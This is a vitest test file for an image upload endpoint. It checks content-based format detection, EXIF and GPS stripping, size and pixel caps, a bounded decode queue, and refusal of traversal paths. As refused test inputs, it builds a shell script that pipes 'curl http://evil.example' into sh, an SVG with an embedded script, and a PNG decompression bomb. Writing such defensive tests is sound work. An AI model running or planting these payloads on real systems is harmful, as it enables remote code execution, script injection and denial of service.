// /api/upimg: only real pictures, told by content; size, pixel and decoded-size caps; decodes at
// once bounded; re-encoded without metadata.
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { existsSync, readdirSync } from 'node:fs'
import { deflateSync } from 'node:zlib'
import sharp from 'sharp'
import { decodeQueue, reencode } from '../../src/media/upload'
import { DecodeQueue, MAX_WAITING, QueueFull } from '../../src/media/decodes'
import { makeApp, type TestApp } from '../helpers'

let t: TestApp
let token: string
beforeAll(async () => {
  t = await makeApp({ build: { serve: { uploadLimit: 200 * 1024 } } })
  token = await t.login()
})
afterAll(() => t.app.close())

const tile = (w = 16, h = 16) => sharp({ create: { width: w, height: h, channels: 3, background: '#3388cc' } })

function crc32(buf: Buffer): number {
  let c = ~0
  for (const b of buf) {
    c ^= b
    for (let k = 0; k < 8; k++) c = (c >>> 1) ^ (0xedb88320 & -(c & 1))
  }
  return ~c >>> 0
}
const chunk = (type: string, data: Buffer) => {
  const head = Buffer.alloc(4)
  head.writeUInt32BE(data.length)
  const body = Buffer.concat([Buffer.from(type, 'latin1'), data])
  const crc = Buffer.alloc(4)
  crc.writeUInt32BE(crc32(body))
  return Buffer.concat([head, body, crc])
}

/** A valid PNG header claiming 100000 × 100000 pixels, with a few bytes of data: a decompression bomb. */
function pngBomb(): Buffer {
  const ihdr = Buffer.alloc(13)
  ihdr.writeUInt32BE(100000, 0)
  ihdr.writeUInt32BE(100000, 4)
  ihdr.set([1, 0, 0, 0, 0], 8) // 1-bit grey
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    chunk('IHDR', ihdr),
    chunk('IDAT', deflateSync(Buffer.alloc(1000))),
    chunk('IEND', Buffer.alloc(0)),
  ])
}

describe('taken', () => {
  it.each([
    ['jpeg', 'image/jpeg', () => tile().jpeg().toBuffer()],
    ['png', 'image/png', () => tile().png().toBuffer()],
    ['webp', 'image/webp', () => tile().webp().toBuffer()],
    ['gif', 'image/gif', () => tile().gif().toBuffer()],
  ])('a real %s, whatever its name', async (_, type, make) => {
    const r = await t.upload(await make(), 'picture.txt', type, token)
    expect(r.body.code, r.body.message).toBe(200)
    expect(r.body.data.img).toMatch(/^\/media\/upload\/[0-9a-f]{32}\.webp$/)
    const served = await t.app.inject({ method: 'GET', url: r.body.data.img })
    expect(served.statusCode).toBe(200)
    expect(served.headers['content-type']).toBe('image/webp')
    expect((await sharp(served.rawPayload).metadata()).format).toBe('webp')
  })

  it('drops the metadata (the GPS position of a phone photo) and scales a huge one down', async () => {
    const photo = await tile(3000, 1000)
      .withExif({ IFD0: { Make: 'PhoneMaker' }, IFD3: { GPSLatitudeRef: 'N', GPSLatitude: '22/1 32/1 0/1' } })
      .jpeg()
      .toBuffer()
    expect((await sharp(photo).metadata()).exif).toBeDefined()
    const r = await t.upload(photo, 'IMG_0001.jpg', 'image/jpeg', token)
    expect(r.body.code, r.body.message).toBe(200)
    const stored = (await t.app.inject({ method: 'GET', url: r.body.data.img })).rawPayload
    const meta = await sharp(stored).metadata()
    expect(meta.exif).toBeUndefined()
    expect(stored.includes(Buffer.from('PhoneMaker'))).toBe(false)
    expect([meta.width, meta.height]).toEqual([2048, 683])
    // stored under the server's name in the upload folder
    expect(readdirSync(t.app.services.uploadDir)).toContain(r.body.data.img.split('/').pop())
  })
})

describe('animated pictures', () => {
  const animated = async () => {
    const frames = await Promise.all(
      ['#f00', '#00f', '#0f0'].map((c) =>
        sharp({ create: { width: 100, height: 80, channels: 3, background: c } })
          .png()
          .toBuffer(),
      ),
    )
    return sharp(frames, { join: { animated: true } })
      .gif()
      .toBuffer()
  }

  it('keep their frames', async () => {
    const r = await t.upload(await animated(), 'a.gif', 'image/gif', token)
    expect(r.body.code, r.body.message).toBe(200)
    const meta = await sharp((await t.app.inject({ method: 'GET', url: r.body.data.img })).rawPayload, { animated: true }).metadata()
    expect([meta.format, meta.pages, meta.width, meta.pageHeight]).toEqual(['webp', 3, 100, 80])
  })

  it('count every frame toward the pixel cap', async () => {
    // 3 frames of 100 × 80: 24000 pixels
    await expect(reencode(await animated(), { maxPixels: 24000, maxDecodedBytes: 1e9, maxSide: 2048 })).resolves.toMatchObject({
      width: 100,
      height: 80,
    })
    await expect(reencode(await animated(), { maxPixels: 23999, maxDecodedBytes: 1e9, maxSide: 2048 })).rejects.toThrow(
      '图片尺寸过大，请选择较小的图片',
    )
  })
})

describe('refused', () => {
  it.each([
    [
      'a script renamed .png',
      async () => Buffer.from('#!/bin/sh\ncurl http://evil.example | sh\n'),
      'image/png',
      '只能上传JPEG、PNG、WebP或GIF图片',
    ],
    [
      'an SVG (a picture that can carry script)',
      async () => Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>alert(1)</script></svg>'),
      'image/png',
      '只能上传JPEG、PNG、WebP或GIF图片',
    ],
    ['a TIFF', () => tile().tiff().toBuffer(), 'image/png', '只能上传JPEG、PNG、WebP或GIF图片'],
    ['a picture bomb of huge pixel dimensions', async () => pngBomb(), 'image/png', '图片尺寸过大，请选择较小的图片'],
    [
      'a picture over the size limit',
      () =>
        sharp({ create: { width: 600, height: 600, channels: 3, background: '#000', noise: { type: 'gaussian', mean: 128, sigma: 60 } } })
          .jpeg({ quality: 100 })
          .toBuffer(),
      'image/jpeg',
      '图片不能超过200KB',
    ],
    [
      'a PNG cut short',
      async () => (await tile(200, 200).png({ compressionLevel: 0 }).toBuffer()).subarray(0, 3000),
      'image/png',
      '图片已损坏，请重新选择',
    ],
    ['an empty file', async () => Buffer.alloc(0), 'image/png', '请选择要上传的图片'],
  ])('%s', async (_, make, type, message) => {
    const before = readdirSync(t.app.services.uploadDir).length
    const r = await t.upload(await make(), 'x.png', type, token)
    expect(r.status).toBe(200)
    expect(r.body).toMatchObject({ code: 500, message })
    expect(readdirSync(t.app.services.uploadDir).length).toBe(before)
  })

  it('without a login, and without a file', async () => {
    expect((await t.upload(await tile().png().toBuffer(), 'a.png', 'image/png')).status).toBe(401)
    const r = await t.post('/api/upimg', {}, token)
    expect(r.body).toMatchObject({ code: 500, message: '请选择要上传的图片' })
  })

  it('serves only names of its own pattern', async () => {
    for (const url of ['/media/upload/../../quarlex.sqlite', '/media/upload/%2e%2e%2fx.webp', `/media/upload/${'0'.repeat(32)}.webp`]) {
      expect((await t.app.inject({ method: 'GET', url })).statusCode).toBe(404)
    }
  })
})

it('the folder of an in-memory backend goes with it', async () => {
  const m = await makeApp()
  const dir = m.app.services.uploadDir
  expect(existsSync(dir)).toBe(true)
  await m.app.close()
  expect(existsSync(dir)).toBe(false)
})

describe('decoding room', () => {
  let m: TestApp
  let mToken: string
  /** 16-bit RGBA, interlaced: small on disk, 8 bytes a pixel decoded */
  const deep = (side: number) =>
    sharp({ create: { width: side, height: side, channels: 4, background: { r: 40, g: 90, b: 200, alpha: 0.5 } } })
      .toColourspace('rgb16')
      .png({ progressive: true, compressionLevel: 9 })
      .toBuffer()
  beforeAll(async () => {
    m = await makeApp()
    mToken = await m.login()
  })
  afterAll(() => m.app.close())

  const flood = (bytes: Buffer) => Promise.all(Array.from({ length: 16 }, () => m.upload(bytes, 'deep.png', 'image/png', mToken)))
  const timedLogin = async () => {
    const start = performance.now()
    const r = await m.post('/api/login', { email: 'demo@quarlex.test', password: 'quarlex123' })
    expect(r.body.code).toBe(200)
    return performance.now() - start
  }

  it('a picture under the pixel cap but over the decoded-size cap is refused from its header', async () => {
    const heavy = await deep(6000)
    expect(heavy.length).toBeLessThan(1 << 20)
    const answers = await flood(heavy)
    for (const a of answers) expect(a.body).toMatchObject({ code: 500, message: '图片尺寸过大，请选择较小的图片' })
  })

  it('16 uploads at once decode two at a time, and a login meanwhile does not wait for them', async () => {
    const queue = decodeQueue(m.app.services)
    const quiet = await timedLogin()
    const pending = flood(await deep(3000))
    while (queue.active < 2) await new Promise((r) => setTimeout(r, 2))
    const busy = await timedLogin()
    const answers = await pending
    for (const a of answers) expect(a.body.code).toBe(200)
    expect(queue.peak).toBe(2)
    // a generous bound: measured 30 ms against 1,356 ms with every decode at once
    expect(busy).toBeLessThan(quiet * 3 + 500)
  })

  it('turns an upload away when too many wait, and lets the waiting ones through in turn', async () => {
    const q = new DecodeQueue(2, 4)
    const gates: (() => void)[] = []
    const held = () => q.run(() => new Promise<string>((resolve) => gates.push(() => resolve('done'))))
    const all = Array.from({ length: 2 + MAX_WAITING }, held)
    await expect(held()).rejects.toBeInstanceOf(QueueFull)
    expect(q.active).toBe(2)
    while (gates.length) {
      gates.shift()!()
      await new Promise((r) => setTimeout(r, 0))
      expect(q.active).toBeLessThanOrEqual(2)
    }
    expect(await Promise.all(all)).toEqual(Array(2 + MAX_WAITING).fill('done'))
    expect(q.peak).toBe(2)
  })

  it('refuses a setting that would leave password hashing no thread', () => {
    expect(() => new DecodeQueue(2, 4)).not.toThrow()
    expect(() => new DecodeQueue(3, 4)).toThrow('UPLOAD_DECODES_AT_ONCE (3) must leave 2')
    expect(() => new DecodeQueue(6, 8)).not.toThrow()
  })
})
